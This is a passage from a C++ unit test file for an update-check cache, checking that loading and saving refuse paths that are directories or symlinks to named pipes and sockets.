  auto loaded = LoadCache(dir.Join("update-check.json"));
  ASSERT_FALSE(loaded);
  EXPECT_NE(loaded.error().text().find("is a directory"), std::string::npos)
      << loaded.error().text();
}

// The cache linked to a pipe or a socket: neither read nor replaced.
TEST(CacheTest, NeverReplacesAPipeOrASocket) {
  struct Kind {
    std::string what;
    bool (*make)(const std::string&);
    mode_t kind;
  };
  for (const Kind& k : {Kind{"a named pipe", support::MakeFifo, S_IFIFO},
                        Kind{"a socket", support::MakeUnixSocket, S_IFSOCK}}) {
    SCOPED_TRACE(k.what);
    TempDir dir;
    const std::string path = dir.Join("update-check.json");
    ASSERT_TRUE(k.make(dir.Join("special")));
    // The relative target resolves inside dir, next to the link.
    fs::create_symlink("special", path);
    // The refusal names the link path given, not its target.
    const std::string refused = path + " is " + k.what + ", not a regular file";
    auto loaded = LoadCache(path);
    ASSERT_FALSE(loaded);
    EXPECT_EQ(loaded.error().text(), refused);
    auto saved = SaveCache(path, Cache{.Channel = "latest", .CurrentVersion = "1.2.3"});
    ASSERT_FALSE(saved);
    EXPECT_EQ(saved.error().text(), refused);
    // After both calls the target keeps its kind and the path is still a link, so SaveCache did
    // not put a regular file in place of either.
    EXPECT_EQ(support::FileKind(dir.Join("special")), k.kind);
    EXPECT_TRUE(fs::is_symlink(path));
  }
}

}  // namespace
}  // namespace tolvane::update
